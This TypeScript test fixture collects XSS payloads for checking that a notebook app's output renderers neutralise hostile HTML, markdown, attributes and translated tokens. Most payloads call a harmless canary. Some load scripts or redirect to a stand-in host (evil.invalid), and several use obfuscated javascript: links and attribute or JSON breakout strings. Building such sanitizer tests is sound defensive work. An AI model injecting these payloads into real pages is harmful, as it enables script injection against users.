// Hostile content as a workflow could send it: kernel HTML, markdown, element attributes and
// labels, and runtime tokens whose translations carry markup. Every payload that ran would call
// the page's canary `__hostile(name)` (or open a dialog, navigate, or touch the shell bridge);
// rendered through the output views, none of it may. Reusable by whole-app tests: the outputs
// are kernel outputs as the socket carries them, the resources a workflow's translations.
import { encodeRuntimeToken } from '../workflowRuntime/runtime-token.js';
import type { CellOutput } from '../states/index.js';
import type { RuntimeI18nResources } from '../workflowRuntime/index.js';

/**
 * Ties one kernel output to the label a failing test reports. A case may pack several payloads
 * into a single output, so it is the smallest unit that can be rendered, while the names passed to
 * the canary tell the payloads inside it apart: `event-handlers` alone can report `onclick`,
 * `ontoggle`, `onfocus` and others.
 */
export interface HostileCase {
  /**
   * Has to stay unique across the corpus, since it is the only field that tells two cases of one
   * vector apart. `hostileTraces` takes its label from the nearest `data-case` attribute, so a
   * harness that writes this name there gets findings that lead straight back to the entry, such
   * as `script-tag: <script> present`.
   */
  name: string;
  /**
   * Says where the hostile part enters, which is not the same as the mimetype, so neither can be
   * derived from the other. `runtime-markdown-element` is filed under markdown although its output
   * is `text/html`, and the runtime token cases range over HTML, markdown, plain text on stdout
   * and a marimo error.
   */
  vector: 'kernel-html' | 'markdown' | 'element-attributes' | 'runtime-tokens';
  /**
   * Its `data` is not a string in every case: `token-error` carries an array holding one exception
   * object, with the token in `msg`. Code that walks the corpus must hand the output on whole,
   * with its own channel and mimetype, instead of treating `data` as markup.
   */
  output: CellOutput;
}

const html = (data: string): CellOutput => ({ channel: 'output', mimetype: 'text/html', data });
/**
 * Takes markdown source in which raw HTML may be mixed. The `\n\n` in the cases are real blank
 * lines and matter: they separate the payloads into blocks of their own, and a reference
 * definition such as `[r]: javascript:...` cannot interrupt a paragraph, so without the blank line
 * before it `[ref][r]` would stay plain text and test no link. Backslashes are doubled for the
 * template literal, so `\\href` reaches the renderer as `\href`.
 */
const markdown = (data: string): CellOutput => ({ channel: 'output', mimetype: 'text/markdown', data });
/**
 * Puts only a key into the output; the attack text arrives later, when the key is translated with
 * `hostileResources`. The key must therefore exist in `hostileTemplates`, and the resources must
 * be loaded before rendering, or the case passes without having tried anything. Inside a plugin's
 * JSON attribute the token also goes through `attribute`, while in plain attributes and text it is
 * inserted directly.
 */
const token = (key: string) => encodeRuntimeToken(key);
/** An attribute value as stock marimo writes it: JSON with < and > as escapes, then & < > " ' escaped for HTML. */
const attribute = (value: unknown) =>
  JSON.stringify(value).replace(/</g, '\\u003c').replace(/>/g, '\\u003e').replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;').replace(/'/g, '&#39;');

/** Translations whose texts are themselves attacks, in both languages. */
const hostileTemplates: Record<string, string> = {
  'hostile.text': `<img src=x onerror="__hostile('token-text')"><script>__hostile('token-text-script')</script>`,
  'hostile.href': `javascript:__hostile('token-href')`,
  'hostile.hrefSpaced': ` \tjava\nscript:__hostile('token-href-spaced')`,
  'hostile.dataHref': `data:text/html,<script>parent.__hostile('token-data-href')</script>`,
  'hostile.src': `javascript:__hostile('token-src')`,
  'hostile.action': `javascript:__hostile('token-action')`,
  'hostile.title': `" onmouseover="__hostile('token-title')" x="`,
  'hostile.style': `background:url(javascript:__hostile('token-style'))`,
  'hostile.markdown': `**bold** <script>__hostile('token-md-script')</script> [go](javascript:__hostile('token-md-link')) <img src=x onerror="__hostile('token-md-img')">`,
  'hostile.json': `"}]</marimo-text><script>__hostile('token-json')</script>`,
};

/**
 * Both languages hold the same texts, so a token case attacks whichever of the two is active. The
 * texts are shaped for the place they land in: `hostile.title` opens with a double quote to end a
 * quoted attribute, and `hostile.json` opens with `"}]` and a closing tag to break out of JSON and
 * its element. `hostile.hrefSpaced` relies on browsers skipping leading blanks and dropping the
 * newline in `java\nscript:`, which leaves a working `javascript:` link. A new key has to be added
 * to the shared templates to reach both languages.
 */
export const hostileResources: RuntimeI18nResources = {
  'zh-CN': { ...hostileTemplates },
  en: { ...hostileTemplates },
};

/**
 * Canary names differ between payloads so that a call identifies what ran; the bare numbers stand
 * where another level of quotes would not fit. Silence from the canary does not settle every case:
 * `script-src` and `meta-base-link` would load or navigate, and `clobbering` works through `id`
 * and `name`, which browsers expose as properties of the window. Such cases need the document, the
 * network or the globals checked as well. Broken markup, such as the unclosed tags in
 * `mathml-tricks` or the cut-off JSON in `dictionary-children`, is deliberate input and must not
 * be tidied.
 */
export const hostileCorpus: HostileCase[] = [
  // Kernel HTML.
  { name: 'script-tag', vector: 'kernel-html', output: html(`<p>before</p><script>__hostile('script-tag')</script><p>after</p>`) },
  { name: 'script-src', vector: 'kernel-html', output: html(`<script src="https://evil.invalid/x.js"></script>`) },
  { name: 'img-onerror', vector: 'kernel-html', output: html(`<img src="x" onerror="__hostile('img-onerror')">`) },
  {
    name: 'event-handlers',
    vector: 'kernel-html',
    output: html(
      `<div onclick="__hostile('onclick')" onmouseover="__hostile('onmouseover')">click me</div>` +
        `<details open ontoggle="__hostile('ontoggle')"><summary>toggle</summary>x</details>` +
        `<input autofocus onfocus="__hostile('onfocus')"><body onload="__hostile('body-onload')">`,
    ),
  },
  {
    name: 'javascript-links',
    vector: 'kernel-html',
    output: html(
      `<a href="javascript:__hostile('js-link')">plain</a> <a href=" JaVaScRiPt:__hostile('js-case')">case</a> ` +
        `<a href="jav&#x09;ascript:__hostile('js-tab')">tab</a> <a href="&#106;avascript:__hostile('js-entity')">entity</a> ` +
        `<a href="vbscript:msgbox(1)">vb</a> <area href="javascript:__hostile('area')">`,
    ),
  },
  {
    name: 'data-links',
    vector: 'kernel-html',
    output: html(
      `<a href="data:text/html,<script>parent.__hostile('data-link')</script>">data</a> ` +
        `<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19ob3N0aWxlKCdiNjQnKTwvc2NyaXB0Pg==">base64</a>`,
    ),
  },
  {
    name: 'forms',
    vector: 'kernel-html',
    output: html(
      `<form action="javascript:__hostile('form')"><button>submit</button></form>` +
        `<button formaction="javascript:__hostile('formaction')">formaction</button>`,
    ),
  },
  {
    name: 'svg-tricks',
    vector: 'kernel-html',
    output: html(
      `<svg onload="__hostile('svg-onload')" width="40" height="20"><script>__hostile('svg-script')</script>` +
        `<a href="javascript:__hostile('svg-a')"><text y="15">svg</text></a>` +
        `<a><animate attributeName="href" values="javascript:__hostile('svg-animate')"/><text x="20" y="15">an</text></a>` +
        `<set attributeName="onmouseover" to="__hostile('svg-set')"/>` +
        `<foreignObject><img src=x onerror="__hostile('svg-foreign')"></foreignObject>` +
        `<use href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='__hostile(1)'/&gt;&lt;/svg&gt;#x"/></svg>`,
    ),
  },
  {
    name: 'mathml-tricks',
    vector: 'kernel-html',
    output: html(
      `<math><mtext><a href="javascript:__hostile('mathml-a')">m</a></mtext>` +
        `<maction actiontype="statusline" xlink:href="javascript:__hostile('maction')">act</maction></math>` +
        `<math><mtext><table><mglyph><style><img src=x onerror="__hostile('mathml-mxss')">`,
    ),
  },
  {
    name: 'css',
    vector: 'kernel-html',
    output: html(
      `<style>@import url(https://evil.invalid/a.css); .x{background:url(javascript:__hostile('css-bg'))}</style>` +
        `<div class="x" style="background-image:url(javascript:__hostile('css-inline'));behavior:url(x.htc)">styled</div>`,
    ),
  },
  {
    name: 'frames-and-objects',
    vector: 'kernel-html',
    output: html(
      `<iframe srcdoc="<script>parent.__hostile('srcdoc')</script>"></iframe>` +
        `<iframe src="javascript:parent.__hostile('iframe-js')"></iframe>` +
        `<object data="data:text/html,<script>parent.__hostile('object')</script>"></object>` +
        `<embed src="javascript:__hostile('embed')"><frameset><frame src="javascript:__hostile('frame')"></frameset>`,
    ),
  },
  {
    name: 'meta-base-link',
    vector: 'kernel-html',
    output: html(
      `<meta http-equiv="refresh" content="0;url=https://evil.invalid/">` +
        `<base href="https://evil.invalid/"><link rel="stylesheet" href="https://evil.invalid/x.css">`,
    ),
  },
  {
    name: 'templates-and-shadow-roots',
    vector: 'kernel-html',
    output: html(
      `<div><template shadowrootmode="open"><img src=x onerror="__hostile('declarative-shadow')"></template></div>` +
        `<noscript><p title="</noscript><img src=x onerror=__hostile('noscript')>"></p></noscript>` +
        `<template><img src=x onerror="__hostile('template')"></template>`,
    ),
  },
  {
    name: 'clobbering',
    vector: 'kernel-html',
    output: html(`<img name="shellBridge" id="shellBridge" src="x"><form id="outputTest"><input name="show"></form>`),
  },
  {
    name: 'unknown-custom-tags',
    vector: 'kernel-html',
    output: html(
      `<x-evil onclick="__hostile('x-evil')"><script>__hostile('x-evil-script')</script><b>inner</b></x-evil>` +
        `<marimo-slider data-label='"slider"'></marimo-slider><marimo-json-output data-json-data='{"a":"text/html:<b>orphan</b>"}'></marimo-json-output>` +
        `<button is="marimo-button" data-label="built-in">customised</button>`,
    ),
  },
  {
    name: 'formula-commands',
    vector: 'kernel-html',
    output: html(
      `<marimo-tex class="arithmatex">||(\\href{javascript:__hostile('tex-href')}{x} + \\url{javascript:__hostile('tex-url')}||)</marimo-tex>` +
        `<span class="arithmatex">\\(\\htmlClass{x}{y}\\)</span>`,
    ),
  },
  // Markdown.
  {
    name: 'markdown-raw-html',
    vector: 'markdown',
    output: markdown(
      `# Title\n\n<script>__hostile('md-script')</script>\n\n<img src=x onerror="__hostile('md-img')">\n\n` +
        `<iframe srcdoc="<script>parent.__hostile('md-srcdoc')</script>"></iframe>\n\n<div onclick="__hostile('md-onclick')">div</div>\n\n` +
        `<svg><script>__hostile('md-svg')</script></svg><math><mtext><a href="javascript:__hostile('md-math')">m</a></mtext></math>`,
    ),
  },
  {
    name: 'markdown-links',
    vector: 'markdown',
    output: markdown(
      `[js](javascript:__hostile('md-js')) [data](data:text/html,<script>alert(1)</script>) ` +
        `<javascript:__hostile('md-autolink')> ![img](javascript:__hostile('md-image')) ` +
        `<a href="workflow:x" onclick="__hostile('md-workflow')">ref</a> [ref][r]\n\n[r]: javascript:__hostile('md-ref')`,
    ),
  },
  {
    name: 'markdown-math-and-style',
    vector: 'markdown',
    output: markdown(
      `$\\href{javascript:__hostile('md-katex')}{x}$ and $$\\htmlData{x=1}{y}$$\n\n` +
        `<marimo-tex class="arithmatex" onclick="__hostile('md-tex')">||(a^2||)</marimo-tex>\n\n` +
        `<style>body{display:none}</style><meta http-equiv="refresh" content="0;url=https://evil.invalid/">`,
    ),
  },
  {
    name: 'runtime-markdown-element',
    vector: 'markdown',
    output: html(
      `<tavrel-runtime-markdown data-source='${attribute(`<script>__hostile('rt-md')</script>[x](javascript:__hostile('rt-md-link'))`)}' onclick="__hostile('rt-md-click')"></tavrel-runtime-markdown>`,
    ),
  },
  // Element attributes and labels.
  {
    name: 'element-attributes',
    vector: 'element-attributes',
    output: html(
      `<marimo-ui-element object-id="a-1" random-id="r" onclick="__hostile('wrapper-click')" class="evil" style="position:fixed;inset:0">` +
        `<marimo-text data-initial-value='"}]&lt;/marimo-text&gt;&lt;script&gt;__hostile(1)&lt;/script&gt;' ` +
        `data-label='${attribute(`<img src=x onerror="__hostile('label')">`)}' onfocus="__hostile('text-focus')" ` +
        `title="t"></marimo-text></marimo-ui-element>` +
        `<marimo-number is="x-evil" data-label="gone"></marimo-number>`,
    ),
  },
  {
    name: 'dictionary-children',
    vector: 'element-attributes',
    output: html(
      `<marimo-dict data-label='null' data-element-ids='{}'><marimo-json-output data-json-data='${attribute({
        a: `text/html:<img src=x onerror="__hostile('dict-child')"><marimo-button data-label='null' onclick="__hostile('dict-button')"></marimo-button>`,
        b: { nested: `text/html:<script>__hostile('dict-nested')</script>` },
      })}'></marimo-json-output></marimo-dict>` +
        `<marimo-dict data-label='null'><marimo-json-output data-json-data='{"broken": "text/html:<img src=x onerror=__hostile(2)>"'></marimo-json-output></marimo-dict>`,
    ),
  },
  {
    name: 'callout',
    vector: 'element-attributes',
    output: html(
      `<marimo-callout-output data-kind='"warn"' data-html='${attribute(`<b>Careful</b><img src=x onerror="__hostile('callout')"><script>__hostile('callout-script')</script>`)}'></marimo-callout-output>`,
    ),
  },
  // Runtime tokens.
  {
    name: 'token-text-run',
    vector: 'runtime-tokens',
    output: html(`<p>${token('hostile.text')}</p><span title="${token('hostile.title')}">titled</span>`),
  },
  {
    name: 'token-links',
    vector: 'runtime-tokens',
    output: html(
      `<a href="${token('hostile.href')}">href</a> <a href="${token('hostile.hrefSpaced')}">spaced</a> ` +
        `<a href="${token('hostile.dataHref')}">data</a> <img src="${token('hostile.src')}" alt="img"> ` +
        `<form action="${token('hostile.action')}"><button formaction="${token('hostile.action')}">go</button></form>` +
        `<div style="${token('hostile.style')}">style</div>`,
    ),
  },
  {
    name: 'token-markdown-source',
    vector: 'runtime-tokens',
    output: html(`<tavrel-runtime-markdown data-source='${attribute(token('hostile.markdown'))}'></tavrel-runtime-markdown>`),
  },
  {
    name: 'token-plugin-attributes',
    vector: 'runtime-tokens',
    output: html(`<marimo-button data-label='${attribute(token('hostile.json'))}' data-kind='"neutral"'></marimo-button>`),
  },
  { name: 'token-plain-text', vector: 'runtime-tokens', output: { channel: 'stdout', mimetype: 'text/plain', data: token('hostile.text') } },
  { name: 'token-markdown', vector: 'runtime-tokens', output: markdown(token('hostile.markdown')) },
  {
    name: 'token-error',
    vector: 'runtime-tokens',
    output: { channel: 'marimo-error', mimetype: 'application/vnd.marimo+error', data: [{ type: 'exception', msg: token('hostile.text') }] },
  },
];
